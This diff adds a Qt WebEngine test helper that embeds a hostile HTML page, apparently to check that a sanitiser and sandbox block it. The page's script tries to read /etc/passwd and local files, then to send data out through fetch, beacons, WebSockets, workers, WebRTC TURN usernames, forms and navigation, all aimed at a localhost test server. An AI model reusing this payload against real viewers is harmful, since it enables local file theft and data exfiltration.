@@ -1,0 +1,210 @@
+#include "support/HostilePage.h"
+
+#include "support/WebPageScript.h"
+
+#include <QFile>
+#include <QNetworkDatagram>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QUdpSocket>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+namespace {
+// The page (its script written so that the sanitiser leaves it whole, as an attacker would).
+// REMOTE is the HTTP server, HTTPPORT its port, RAW the raw TCP and UDP port, BASEFILE a
+// file of the page's base folder (a relative address).
+const char* const pageText = R"page(<div id="hostile-loot" style="display:none;position:fixed;left:0;top:0;right:0;bottom:0;background:#00ff00;color:#000;font:14px monospace;white-space:pre;z-index:99"></div>
+<div id="hostile-done" style="display:none;position:fixed;left:0;top:0;width:40px;height:40px;background:#0000ff;z-index:98"></div>
+<img src=REMOTE/markup.png><img src=file:///etc/passwd><img src=BASEFILE>
+<video src=REMOTE/markup.mp4 autoplay muted></video><audio src=REMOTE/markup.mp3 autoplay></audio>
+<iframe src=REMOTE/markup-frame.html></iframe><iframe src=file:///etc/passwd></iframe><iframe src=BASEFILE></iframe>
+<object data=REMOTE/markup-object></object><embed src=REMOTE/markup-embed>
+<form id="hostile-form" method=post action=REMOTE/form><input name=q value=x></form>
+<style>@font-face{font-family:hostile;src:url( REMOTE/font.woff)} #hostile-font{font-family:hostile;background:url( REMOTE/background.png)}</style>
+<p id="hostile-font">x</p>
+<a id="hostile-ping" href="#here" ping=REMOTE/ping>ping</a>
+<div><template shadowroot="closed"><iframe src=javascript:parent.hostileTry('declarative-shadow-frame',window)></iframe></template></div>
+<script>
+(function () {
+  var remote = 'REMOTE', baseFile = 'BASEFILE', stolen = '';
+  var box = document.getElementById('hostile-loot');
+  function loot(what, text) { box.style.display = 'block'; box.textContent += what + ': ' + text + '\n'; }
+  function read(what, text) { if (text) { stolen += text; loot(what, String(text).slice(0, 200)); } }
+  function attempt(f) { try { f(); } catch (e) {} }
+  function tryPeer(label, w) {
+    var names = ['RTCPeerConnection', 'webkitRTCPeerConnection', 'RTCDataChannel'];
+    for (var i = 0; i < names.length; i++) {
+      var C;
+      try { C = w[names[i]]; } catch (e) { continue; }
+      if (typeof C !== 'function') continue;
+      loot('peer connection', label + ' ' + names[i]);
+      attempt(function () {
+        var pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:RAW' }, { urls: ['turn:127.0.0.1:RAW?transport=udp', 'turn:127.0.0.1:RAW?transport=tcp'],
+          username: btoa(unescape(encodeURIComponent(stolen.slice(0, 60) || label))), credential: 'x' }] });
+        pc.createDataChannel('d');
+        pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});
+      });
+    }
+  }
+  window.hostileTry = tryPeer;
+
+  // Local files.
+  attempt(function () { fetch('file:///etc/passwd').then(function (r) { return r.text(); }).then(function (t) { read('fetch /etc/passwd', t); }, function () {}); });
+  attempt(function () { fetch(baseFile).then(function (r) { return r.text(); }).then(function (t) { read('fetch base file', t); }, function () {}); });
+  ['file:///etc/passwd', baseFile].forEach(function (address) {
+    attempt(function () { var x = new XMLHttpRequest(); x.open('GET', address); x.onload = function () { read('XHR ' + address, x.responseText); }; x.send(); });
+  });
+
+  // The network.
+  attempt(function () { fetch(remote + '/fetch', { mode: 'no-cors' }).catch(function () {}); });
+  attempt(function () { fetch(remote + '/keepalive', { method: 'POST', body: 'x', mode: 'no-cors', keepalive: true }).catch(function () {}); });
+  attempt(function () { var x = new XMLHttpRequest(); x.open('GET', remote + '/xhr'); x.send(); });
+  attempt(function () { navigator.sendBeacon(remote + '/beacon', 'x'); });
+  attempt(function () { new WebSocket('ws://127.0.0.1:HTTPPORT/socket'); });
+  attempt(function () { new EventSource(remote + '/events'); });
+  attempt(function () { new Worker(remote + '/worker.js'); });
+  attempt(function () { new Worker(URL.createObjectURL(new Blob(["fetch('" + remote + "/from-worker')"], { type: 'text/javascript' }))); });
+  attempt(function () { new SharedWorker(remote + '/shared-worker.js'); });
+  attempt(function () { navigator.serviceWorker.register(remote + '/service-worker.js').catch(function () {}); });
+  attempt(function () { new WebTransport('https://127.0.0.1:RAW/transport').ready.catch(function () {}); });
+  attempt(function () { new Image().src = remote + '/image.png'; });
+  attempt(function () { new FontFace('f', 'url(' + remote + '/font-face.woff)').load().catch(function () {}); });
+  [['script', 'src', '/script.js'], ['link', 'href', '/style.css', 'stylesheet'], ['link', 'href', '/prefetch', 'prefetch'],
+   ['link', 'href', '/preload.js', 'preload']].forEach(function (e) {
+    attempt(function () { var n = document.createElement(e[0]); if (e[3]) { n.rel = e[3]; n.as = 'script'; } n[e[1]] = remote + e[2]; document.head.appendChild(n); });
+  });
+  attempt(function () { window.open(remote + '/popup'); });
+  attempt(function () { document.getElementById('hostile-ping').click(); });
+
+  // Peer connections, from this window and from every fresh one the page can get.
+  tryPeer('page', window);
+  attempt(function () { var f = document.createElement('iframe'); document.body.appendChild(f); tryPeer('new frame', f.contentWindow); tryPeer('window[i]', window[window.length - 1]); });
+  attempt(function () { var r = document.body.appendChild(document.createElement('div')).attachShadow({ mode: 'closed' }); var f = r.appendChild(document.createElement('iframe')); tryPeer('shadow-root frame', f.contentWindow); });
+  attempt(function () { var f = document.createElement('iframe'); f.setAttribute('src', "javascript:parent.hostileTry('javascript frame', window), ''"); document.body.appendChild(f); });
+  attempt(function () { var f = document.createElement('iframe'); f.srcdoc = "<script>parent.hostileTry('srcdoc frame', window)<\/script>"; document.body.appendChild(f); });
+  attempt(function () {
+    var f = document.body.appendChild(document.createElement('iframe'));
+    f.contentDocument.write("<div><template shadow");
+    f.contentDocument.write("root=closed><iframe src=\"javascript:parent.parent.hostileTry('written declarative-shadow frame', window), ''\"></iframe></template></div>");
+    f.contentDocument.close();
+  });
+
+  setTimeout(function () {
+    // Whatever the frames show.
+    var frames = document.querySelectorAll('iframe');
+    for (var i = 0; i < frames.length; i++) attempt(function () { read('frame ' + i, frames[i].contentDocument.body.innerText); });
+    document.getElementById('hostile-done').style.display = 'block';
+    document.title = 'hostile-done';
+    // Last, the ways that would leave the page.
+    attempt(function () { document.getElementById('hostile-form').submit(); });
+    attempt(function () { location.href = 'file:///etc/passwd'; });
+    attempt(function () { location.href = remote + '/navigation'; });
+  }, 1500);
+})();
+</script>
+<meta http-equiv="refresh" content="3;url=REMOTE/refresh">
+)page";
+}
+
+HostilePage::HostilePage(const QString& baseFile) : m_baseFile(baseFile)
+{
+    m_server.onDefault([](const HttpTestServer::Request&) { return HttpTestServer::Response::text("reached"); });
+    // One port number for TCP and UDP alike.
+    for (int attempt = 0; attempt < 20 && !m_tcpServer; ++attempt) {
+        auto udp = std::make_unique<QUdpSocket>();
+        if (!udp->bind(QHostAddress::LocalHost, 0))
+            continue;
+        auto tcp = std::make_unique<QTcpServer>();
+        if (!tcp->listen(QHostAddress::LocalHost, udp->localPort()))
+            continue;
+        m_udpSocket = std::move(udp);
+        m_tcpServer = std::move(tcp);
+    }
+    if (!m_tcpServer)
+        return;
+    QObject::connect(m_udpSocket.get(), &QUdpSocket::readyRead, [this] {
+        while (m_udpSocket->hasPendingDatagrams()) {
+            m_udpSocket->receiveDatagram();
+            ++m_udp;
+        }
+    });
+    QObject::connect(m_tcpServer.get(), &QTcpServer::newConnection, [this] {
+        while (QTcpSocket* socket = m_tcpServer->nextPendingConnection()) {
+            ++m_tcp;
+            socket->deleteLater();
+        }
+    });
+}
+
+HostilePage::~HostilePage() = default;
+
+QString HostilePage::overlay() const
+{
+    const QString raw = m_tcpServer ? QString::number(m_tcpServer->serverPort()) : QStringLiteral("1");
+    return QString::fromUtf8(pageText)
+        .replace(QLatin1String("REMOTE"), m_server.baseUrl())
+        .replace(QLatin1String("HTTPPORT"), QString::number(m_server.port()))
+        .replace(QLatin1String("RAW"), raw)
+        .replace(QLatin1String("BASEFILE"), m_baseFile);
+}
+
+QString HostilePage::reached() const
+{
+    QStringList out;
+    if (!m_tcpServer)
+        out << QStringLiteral("no raw listener");
+    for (const HttpTestServer::Request& r : m_server.requests())
+        out << QStringLiteral("HTTP %1 %2").arg(QString::fromStdString(r.method), QString::fromStdString(r.target));
+    if (m_udp)
+        out << QStringLiteral("%1 UDP datagrams").arg(m_udp);
+    if (m_tcp)
+        out << QStringLiteral("%1 TCP connections").arg(m_tcp);
+    return out.join(QStringLiteral("; "));
+}
+
+bool HostilePage::showsLoot(const QImage& shot)
+{
+    int green = 0;
+    for (int y = 0; y < shot.height(); ++y)
+        for (int x = 0; x < shot.width(); ++x) {
+            const QColor c = shot.pixelColor(x, y);
+            if (c.green() > 230 && c.red() < 25 && c.blue() < 25)
+                ++green;
+        }
+    return green > 20;
+}
+
+bool HostilePage::showsDone(const QImage& shot)
+{
+    if (shot.width() < 40 || shot.height() < 40)
+        return false;
+    const QColor c = shot.pixelColor(8, 8);
+    return c.blue() > 200 && c.red() < 50 && c.green() < 50;
+}
+
+void HostilePage::settle() { QTest::qWait(3000); }
+
+bool HostilePage::waitForAttempts(QWebEngineView& view, int timeoutMs)
+{
+    const bool done = waitUntil([&] { return view.title() == doneTitle(); }, timeoutMs);
+    settle();
+    return done;
+}
+
+QString HostilePage::loot(QWebEngineView& view)
+{
+    const QString box = runPageScript(view, QStringLiteral("(document.getElementById('hostile-loot') || {}).textContent || ''")).toString();
+    QString text;
+    bool done = false;
+    view.page()->toPlainText([&](const QString& t) {
+        text = t;
+        done = true;
+    });
+    waitUntil([&] { return done; }, 10000);
+    QFile passwd(QStringLiteral("/etc/passwd"));
+    const QString firstLine = passwd.open(QIODevice::ReadOnly) ? QString::fromUtf8(passwd.readLine()).trimmed() : QString();
+    if (!firstLine.isEmpty() && text.contains(firstLine))
+        return box + QStringLiteral(" [page shows /etc/passwd]");
+    return box;
+}
